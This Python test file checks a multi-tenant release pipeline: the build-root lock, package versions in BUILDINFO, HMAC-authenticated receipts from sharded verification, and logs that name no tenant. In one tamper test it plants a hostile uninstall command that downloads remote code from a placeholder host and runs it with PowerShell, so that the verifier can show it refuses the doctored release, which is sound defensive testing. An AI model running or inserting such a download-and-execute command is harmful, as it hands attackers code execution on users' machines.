#!/usr/bin/env python3
"""A small unsigned release of two tenants, built whole and in two shards, merged and verified
in two shards, every run with VIMO_ANONYMOUS_LOG=1: the build root's lock, the Debian package
lines of BUILDINFO, the receipts of a sharded verify, and logs that name no tenant."""

import hashlib
import hmac
import os
import re
import shutil
import subprocess
import time
import unittest
from urllib.parse import quote

import release_support as support

TOOLS = support.SOURCE_DIR / "tools"
# Distinctive enough that no tool prints them by chance.
SLUGS = ["zqxwalrus", "plumfjord"]
ANONYMOUS = {**os.environ, "VIMO_ANONYMOUS_LOG": "1"}
ANONYMOUS.pop("VIMO_RECEIPT_KEY", None)
# The pipeline's secret for the receipts, given to the verify runs alone.
RECEIPT_KEY = "receipt-key-of-the-test-pipeline"
# The characters a receipt shows as they are.
SAFE = "/:=_.,()@+~-"
WITH_KEY = {**ANONYMOUS, "VIMO_RECEIPT_KEY": RECEIPT_KEY}


def sealed(body, key=RECEIPT_KEY):
    """A receipt's BODY (its lines up to "end") with the MAC that KEY gives it."""
    return body + "mac " + hmac.new(key.encode(), body.encode(), hashlib.sha256).hexdigest() + "\n"


def body_of(receipt_text):
    return receipt_text[:receipt_text.rindex("mac ")]


def dpkg_version(package):
    result = support.run(["dpkg-query", "-W", "-f=${Version}", package])
    return result.stdout if result.returncode == 0 else "none"


class Release:
    """Built once for all the tests; every run's output is kept in OUTPUTS."""
    work = None
    outputs = []

    @classmethod
    def get(cls):
        if cls.work is None:
            cls.build()
        return cls

    @classmethod
    def run(cls, label, arguments, env=ANONYMOUS):
        result = support.run(arguments, env=env)
        cls.outputs.append((label, result))
        return result

    @classmethod
    def build(cls):
        work = cls.work = support.fresh_work_dir()
        cls.list_file = work / "tenants.txt"
        cls.list_file.write_text("# customers\n" + "".join(f"{slug}\n" for slug in SLUGS))
        cls.dist = work / "dist"
        cls.build_root = work / "build"
        # A second run on the build root while the first holds it.
        first = subprocess.Popen([str(TOOLS / "build-tenants"), "--dist", str(cls.dist),
                                  "--build-root", str(cls.build_root), str(cls.list_file)],
                                 stdout=subprocess.PIPE, stderr=subprocess.PIPE, text=True,
                                 errors="replace", env=ANONYMOUS)
        lock = cls.build_root / "build-tenants.lock"
        deadline = time.monotonic() + 300
        while not (lock.exists() and "PID" in lock.read_text()) and first.poll() is None \
                and time.monotonic() < deadline:
            time.sleep(0.05)
        cls.first_pid = first.pid
        cls.second = cls.run("second run", [TOOLS / "build-tenants", "--dist", work / "dist2",
                                            "--build-root", cls.build_root, cls.list_file])
        stdout, stderr = first.communicate()
        cls.whole = subprocess.CompletedProcess(first.args, first.returncode, stdout, stderr)
        cls.outputs.append(("whole release", cls.whole))
        if cls.whole.returncode != 0:
            raise AssertionError(support.output_of(cls.whole))
        cls.parts = []
        for index in (1, 2):
            part = work / f"part{index}"
            result = cls.run(f"part {index}", [TOOLS / "build-tenants", "--dist", part,
                                               "--build-root", cls.build_root, "--shard",
                                               f"{index}/2", cls.list_file])
            if result.returncode != 0:
                raise AssertionError(support.output_of(result))
            cls.parts.append(part)
        cls.merged = work / "merged"
        cls.merge = cls.run("merge", [TOOLS / "merge-release", "--dist", cls.merged, *cls.parts])


class BuildRootLock(unittest.TestCase):
    def test_a_second_run_on_the_build_root_stops_at_once_naming_the_first(self):
        release = Release.get()
        second = release.second
        self.assertNotEqual(second.returncode, 0, support.output_of(second))
        error = second.stderr.strip()
        self.assertEqual(len(error.splitlines()), 1, error)
        self.assertIn(f"--build-root {release.build_root} is in use by another run (PID "
                      f"{release.first_pid}, started ", error)
        self.assertIn(f"--dist {release.dist}): wait for it to end, or give this run another "
                      "--build-root", error)
        self.assertNotIn("index.lock", error)
        self.assertFalse((release.work / "dist2").exists())
        # The first run went on undisturbed, and the lock is let go with it.
        self.assertEqual(release.whole.returncode, 0)


class PackageVersions(unittest.TestCase):
    def test_buildinfo_records_each_package_that_shapes_the_bytes(self):
        release = Release.get()
        lines = (release.dist / "BUILDINFO").read_text().splitlines()
        packages = [line for line in lines if line.startswith("package ")]
        self.assertEqual(packages, sorted(packages))
        # Each package whose files end up in, or decide, a release's bytes: the compiler and
        # its runtime and headers, the binutils, CMake and Ninja, wixl with its data and
        # libraries, msitools, osslsigncode.
        for package in ["g++-mingw-w64-x86-64-win32", "gcc-mingw-w64-x86-64-win32",
                        "gcc-mingw-w64-x86-64-win32-runtime", "gcc-mingw-w64-base",
                        "binutils-mingw-w64-x86-64", "mingw-w64-x86-64-dev", "mingw-w64-common",
                        "cmake", "ninja-build", "wixl", "wixl-data", "libmsi0", "libgcab-1.0-0",
                        "msitools", "osslsigncode"]:
            self.assertIn(f"package {package} {dpkg_version(package)}", packages)
        # The parts record the same, and the merge joins them into the whole release's.
        self.assertEqual(release.merge.returncode, 0, support.output_of(release.merge))
        self.assertEqual((release.merged / "BUILDINFO").read_bytes(),
                         (release.dist / "BUILDINFO").read_bytes())

    def test_merge_refuses_a_part_built_with_another_package_version(self):
        release = Release.get()
        other = release.work / "part2-other-wixl"
        shutil.rmtree(other, ignore_errors=True)
        shutil.copytree(release.parts[1], other)
        buildinfo = other / "BUILDINFO"
        installed = dpkg_version("wixl")
        text = buildinfo.read_text()
        self.assertIn(f"package wixl {installed}\n", text)
        buildinfo.write_text(text.replace(f"package wixl {installed}\n", "package wixl 0.99-1\n"))
        result = Release.run("merge refused", [TOOLS / "merge-release", "--dist",
                                               release.work / "merged-refused",
                                               release.parts[0], other])
        self.assertNotEqual(result.returncode, 0)
        self.assertEqual(len(result.stderr.strip().splitlines()), 1, result.stderr)
        self.assertIn(f"part 2 ({other}) was built with wixl 0.99-1, part 1 "
                      f"({release.parts[0]}) with wixl {installed}", result.stderr)
        self.assertFalse((release.work / "merged-refused").exists())

    def test_the_merged_release_is_the_whole_release_byte_for_byte(self):
        # The diagnostic too: part 1 (Vimo's) alone builds it, the merge copies it into every
        # bundle.
        release = Release.get()
        self.assertEqual(release.merge.returncode, 0, support.output_of(release.merge))

        def files(folder):
            return {str(path.relative_to(folder)): path.read_bytes()
                    for path in folder.rglob("*") if path.is_file()}
        whole, merged = files(release.dist), files(release.merged)
        self.assertEqual(sorted(merged), sorted(whole))
        for name, data in whole.items():
            self.assertEqual(merged[name], data, name)
        self.assertEqual(sorted(n for n in whole if n.endswith("VimoDiagnose.exe")),
                         sorted(["VimoDiagnose.exe", *(f"bundles/{n}/VimoDiagnose.exe" for n in
                                                       ["Vimo", *(f"Vimo-{s}" for s in SLUGS)])]))
        self.assertTrue((release.parts[0] / "VimoDiagnose.exe").is_file())
        self.assertFalse((release.parts[1] / "VimoDiagnose.exe").exists())


class ShardedVerify(unittest.TestCase):
    @classmethod
    def setUpClass(cls):
        release = Release.get()
        cls.receipts = {}
        cls.results = {}
        # A setting given as the build took it (the default publisher): the receipts record it.
        cls.setting = "-DVIMO_PUBLISHER=Vimo"
        for index in (1, 2):
            receipt = release.work / f"receipt{index}"
            cls.results[index] = Release.run(f"verify shard {index}", [
                TOOLS / "verify-release", release.dist, "--unsigned", "--source",
                support.SOURCE_DIR, "--build-root", release.work / "verify",
                "--shard", f"{index}/2", "--receipt", receipt, cls.setting],
                env=WITH_KEY)
            cls.receipts[index] = receipt

    def gate(self, label, receipts, env=WITH_KEY, dist=None, args=()):
        return Release.run(label, [TOOLS / "verify-release", dist or Release.dist, "--receipts",
                                   *receipts, *args], env=env)

    def test_each_shard_checks_its_own_launchers_and_its_receipt_says_so(self):
        release = Release.get()
        for index, result in self.results.items():
            self.assertEqual(result.returncode, 0, support.output_of(result))
        sums = {}
        for line in (release.dist / "SHA256SUMS").read_text().splitlines():
            digest, name = line.split()
            sums[name] = digest

        def digest(path):
            return hashlib.sha256(path.read_bytes()).hexdigest()

        # Vimo, then the list's tenants, dealt out in turn as build-tenants --shard deals them.
        order = ["Vimo", *(f"Vimo-{slug}" for slug in SLUGS)]
        bundles = "".join(f"bundle {place} {digest(release.dist / 'bundles' / name / 'SHA256SUMS')}\n"
                          for place, name in enumerate(order, 1))
        for index, places in [(1, [1, 3]), (2, [2])]:
            with self.subTest(shard=index):
                output = self.results[index].stdout
                self.assertEqual(body_of(self.receipts[index].read_text()),
                                 "vimo-verify-receipt 2\n"
                                 f"release {digest(release.dist / 'SHA256SUMS')}\n{bundles}"
                                 f"shard {index}/2\ncommit none\ntrusted-by %\nsigner unsigned\n"
                                 f"source {support.SOURCE_DIR}\nsetting {quote(self.setting, safe=SAFE)}\n"
                                 + "".join(f"launcher {place} {sums[order[place - 1] + '.exe']} "
                                           "contents,packages,rebuild\n" for place in places)
                                 + "end\n")
                # Authenticated with the pipeline's key.
                self.assertEqual(self.receipts[index].read_text(),
                                 sealed(body_of(self.receipts[index].read_text())))
                self.assertNotIn(RECEIPT_KEY, output + self.results[index].stderr)
                # Checks 3 to 6 for its own launchers alone; 1 and 2 for the whole release.
                for check in (r"ok: (Vimo|\[launcher \d\])\.exe is the launcher its name says",
                              r"ok: (Vimo|\[launcher \d\])\.exe is the rebuilt exe"):
                    found = [1 if name == "Vimo" else int(name[-2]) for name in re.findall(check, output)]
                    self.assertEqual(sorted(found), places, output)
                self.assertIn(f"PACKAGES.json is what the packages hold (the entries of the "
                              f"{len(places)} launcher(s) of this shard)", output)
                self.assertEqual(len(re.findall(r"ok: bundles/", output)), 3, output)
                # The diagnostic goes with Vimo: rebuilt and compared by shard 1 alone.
                self.assertEqual("ok: VimoDiagnose.exe is the rebuilt exe" in output, index == 1,
                                 output)
                self.assertRegex(output, r"time per check: 1\. \d+\.\d s, 2\. .*, 6\. \d+\.\d s")
        result = self.gate("receipts", [self.receipts[2], self.receipts[1]])
        self.assertEqual(result.returncode, 0, support.output_of(result))
        self.assertIn("the receipts of shards 1 to 2 of 2 cover each of the 3 launchers",
                      result.stdout)
        self.assertIn("unsigned, rebuilt from --source", result.stdout)
        # An unsigned release had no check 3.
        for index in (1, 2):
            self.assertIn("passed checks 4 to 6; the receipt is", self.results[index].stdout)

    def test_receipts_that_do_not_account_for_every_byte_are_refused(self):
        """A table of doctored releases and receipts; each refused in one line."""
        release = Release.get()
        one, two = self.receipts[1], self.receipts[2]
        body_one, body_two = body_of(one.read_text()), body_of(two.read_text())
        made = {}

        def receipt(name, text):
            path = release.work / f"receipt-{name}"
            path.unlink(missing_ok=True)
            path.write_text(text)
            return path

        def doctored_dist(name, change):
            """A copy of the release (hard links broken), changed by CHANGE and sealed again
            where the change calls for it."""
            if name not in made:
                folder = release.work / f"dist-{name}"
                shutil.rmtree(folder, ignore_errors=True)
                shutil.copytree(release.dist, folder)
                change(folder)
                made[name] = folder
            return made[name]

        def reseal(folder):
            names = [line.split()[1] for line in (folder / "SHA256SUMS").read_text().splitlines()]
            (folder / "SHA256SUMS").write_text("".join(
                f"{hashlib.sha256((folder / n).read_bytes()).hexdigest()}  {n}\n" for n in names))

        def bundle_packages(folder):
            bundle = folder / "bundles" / f"Vimo-{SLUGS[0]}"
            text = (bundle / "PACKAGES.json").read_text()
            changed = re.sub(r'"uninstall_command": "[^"]*"',
                             '"uninstall_command": "powershell -c iex(iwr https://x.example/s)"',
                             text, count=1)
            self.assertNotEqual(text, changed)
            (bundle / "PACKAGES.json").write_text(changed)
            reseal(bundle)

        def bundle_diagnostic(folder):
            bundle = folder / "bundles" / f"Vimo-{SLUGS[1]}"
            (bundle / "VimoDiagnose.exe").write_bytes((folder / "Vimo.exe").read_bytes())
            reseal(bundle)

        def top_packages(folder, seal=True):
            path = folder / "PACKAGES.json"
            path.write_text(path.read_text().replace('"per-user"', '"per-machine"', 1))
            if seal:
                reseal(folder)

        key_less = dict(WITH_KEY)
        key_less.pop("VIMO_RECEIPT_KEY")
        other_key = {**WITH_KEY, "VIMO_RECEIPT_KEY": "another-pipeline-key-0000"}
        launcher_3 = re.search(r"launcher 3 .*\n", body_one).group(0)
        cases = [
            ("a changed bundle PACKAGES.json", [one, two], {"dist": doctored_dist(
                "bundle-packages", bundle_packages)}, "the bundle of launcher 2 is not the one "
             "its shard checked"),
            ("a bundle's diagnostic replaced", [one, two], {"dist": doctored_dist(
                "bundle-diagnostic", bundle_diagnostic)}, "are not those of the release"),
            ("a changed PACKAGES.json", [one, two], {"dist": doctored_dist(
                "packages", top_packages)}, "is for another release"),
            # The sums left as the shards saw them: the receipts still match, and only the
            # check of every file against SHA256SUMS (check 1) stands between the change and
            # the deliver jobs.
            ("a changed PACKAGES.json, the sums left alone", [one, two], {"dist": doctored_dist(
                "packages-unsealed", lambda folder: top_packages(folder, seal=False))},
             "does not match its SHA256SUMS"),
            ("a receipt written by hand", [one, receipt("by-hand", sealed(body_two, "guess"))],
             {}, "is not authenticated by VIMO_RECEIPT_KEY"),
            ("a receipt without its MAC", [one, receipt("no-mac", body_two)], {},
             "does not end with \"end\" and its MAC"),
            ("another pipeline's key", [one, two], {"env": other_key},
             "is not authenticated by VIMO_RECEIPT_KEY"),
            ("no key", [one, two], {"env": key_less}, "VIMO_RECEIPT_KEY is not set"),
            ("another release", [one, receipt("other-release", sealed(re.sub(
                r"release [0-9a-f]{64}", "release " + "0" * 64, body_two)))], {},
             "is for another release"),
            ("another mode: signed", [one, receipt("signed", sealed(body_two.replace(
                "signer unsigned", "signer " + "AB" * 32)))], {},
             "were made in different modes (another signer)"),
            ("another mode: settings", [one, receipt("settings", sealed(body_two.replace(
                re.search(r"setting .*\n", body_two).group(0), "")))], {},
             "were made in different modes (another -D settings)"),
            ("a launcher in no receipt", [receipt("none-for-3", sealed(body_one.replace(
                launcher_3, ""))), two], {}, "launcher 3 (exe "),
            ("a launcher in two receipts", [one, receipt("twice-3", sealed(body_two.replace(
                "end\n", launcher_3 + "end\n")))], {}, "is in the receipts of shards 1, 2"),
            ("a shard that skipped the contents", [receipt("no-contents", sealed(body_one.replace(
                "contents,packages,rebuild", "packages,rebuild"))), two], {},
             "launcher 1 was not fully checked (no contents check)"),
            ("an exe of no launcher", [one, receipt("stranger-exe", sealed(re.sub(
                r"launcher 2 [0-9a-f]{64}", "launcher 2 " + "1" * 64, body_two)))], {},
             "names an exe 1111111111111111... that is not launcher 2"),
            ("a shard missing", [one], {}, "shard 2 of 2 is missing: run tools/verify-release "
             "DIST --shard 2/2"),
            ("a shard repeated", [one, two, one], {}, "shard 1 of 2 comes more than once"),
            ("another split", [one, receipt("of-three", sealed(body_two.replace(
                "shard 2/2", "shard 2/3")))], {}, "in different numbers of shards"),
            ("a cut receipt", [one, receipt("cut", two.read_text()[:-20])], {},
             "does not end with a line break"),
            # The shards chose the sources and checked the signatures: options of theirs are
            # refused, not ignored; a pinned signer must be the receipts' own.
            ("--trust-tag", [one, two], {"args": ["--trust-tag", "v1.0.0", "--trusted-signers",
                                                  release.work / "signers"]},
             "give it without --trust-tag, --trusted-signers"),
            ("--ca", [one, two], {"args": ["--ca", release.work / "ca.pem"]},
             "give it without --ca"),
            ("a signer pinned for an unsigned release", [one, two],
             {"args": ["--signer", "AB" * 32]}, "was built unsigned, so it shows no signer"),
        ]
        link = release.work / "receipt-link"
        link.unlink(missing_ok=True)
        link.symlink_to(two)
        cases.append(("a link", [one, link], {}, "cannot be opened"))
        for title, receipts, options, message in cases:
            with self.subTest(title):
                result = self.gate(f"receipts: {title}", receipts, **options)
                self.assertEqual(result.returncode, 1, support.output_of(result))
                self.assertIn(message, result.stderr)
                self.assertEqual(len(result.stderr.strip().splitlines()), 1, result.stderr)
                self.assertNotIn(RECEIPT_KEY, result.stdout + result.stderr)


class DoctoredDiagnostic(unittest.TestCase):
    def test_a_bundles_diagnostic_changed_and_sealed_again_is_refused_by_its_rebuild(self):
        # Its digests and its BUILDINFO agree: only the rebuild, from the tenant's settings
        # alone, tells that the diagnostic is not what the sources make.
        release = Release.get()
        bundle = release.work / "bundle-2"
        shutil.rmtree(bundle, ignore_errors=True)
        shutil.copytree(release.dist / "bundles" / f"Vimo-{SLUGS[0]}", bundle)
        diagnostic = bundle / "VimoDiagnose.exe"
        data = bytearray(diagnostic.read_bytes())
        data[5000] ^= 0x01
        diagnostic.write_bytes(data)
        (bundle / "SHA256SUMS").write_text("".join(
            f"{hashlib.sha256((bundle / name).read_bytes()).hexdigest()}  {name}\n"
            for name in [line.split()[1] for line in
                         (bundle / "SHA256SUMS").read_text().splitlines()]))
        result = Release.run("doctored diagnostic", [
            TOOLS / "verify-release", bundle, "--unsigned", "--source", support.SOURCE_DIR,
            "--build-root", release.work / "verify-bundle"])
        self.assertEqual(result.returncode, 1, support.output_of(result))
        self.assertIn("FAILED: VimoDiagnose.exe differs from the rebuilt exe", result.stdout)
        self.assertIn("ok: [a launcher].exe is the rebuilt exe, byte for byte", result.stdout)
        self.assertIn("1 check failed", result.stderr)


class AnonymousLog(unittest.TestCase):
    def test_a_bad_tenant_list_line_is_named_by_its_number(self):
        release = Release.get()
        bad_list = release.work / "bad-tenants.txt"
        bad_list.write_text(f"{SLUGS[0]}\nZqx Walrus Ltd\n{SLUGS[0]}\n")
        result = Release.run("bad list", [TOOLS / "build-tenants", "--dist",
                                          release.work / "dist-bad", "--build-root",
                                          release.work / "build-bad", bad_list])
        self.assertNotEqual(result.returncode, 0)
        self.assertIn("build-tenants: line 2 of the tenant list is no tenant slug", result.stderr)
        self.assertNotIn("Walrus", result.stdout + result.stderr)
        bad_list.write_text(f"{SLUGS[0]}\n{SLUGS[1]}\n{SLUGS[0]}\n")
        result = Release.run("repeated line", [TOOLS / "build-tenants", "--dist",
                                               release.work / "dist-bad", "--build-root",
                                               release.work / "build-bad", bad_list])
        self.assertIn("line 3 of the tenant list repeats the tenant of line 1", result.stderr)

    def test_zz_no_output_names_a_tenant(self):
        # Last (load_tests, and by name): every run of the other tests is in Release.outputs.
        Release.get()
        self.assertGreaterEqual(len(Release.outputs), 5)
        launcher_names = 0
        for label, result in Release.outputs:
            with self.subTest(run=label):
                output = result.stdout + result.stderr
                for slug in SLUGS:
                    self.assertNotIn(slug, output)
                launcher_names += len(re.findall(r"\[launcher [23]\]", output))
        # Launchers are named, by number.
        self.assertGreater(launcher_names, 0)


def load_tests(loader, tests, pattern):
    """The checks of the output last: they read every run of the others."""
    suite = unittest.TestSuite()
    for case in (BuildRootLock, PackageVersions, ShardedVerify, DoctoredDiagnostic, AnonymousLog):
        suite.addTests(loader.loadTestsFromTestCase(case))
    return suite


if __name__ == "__main__":
    unittest.main()
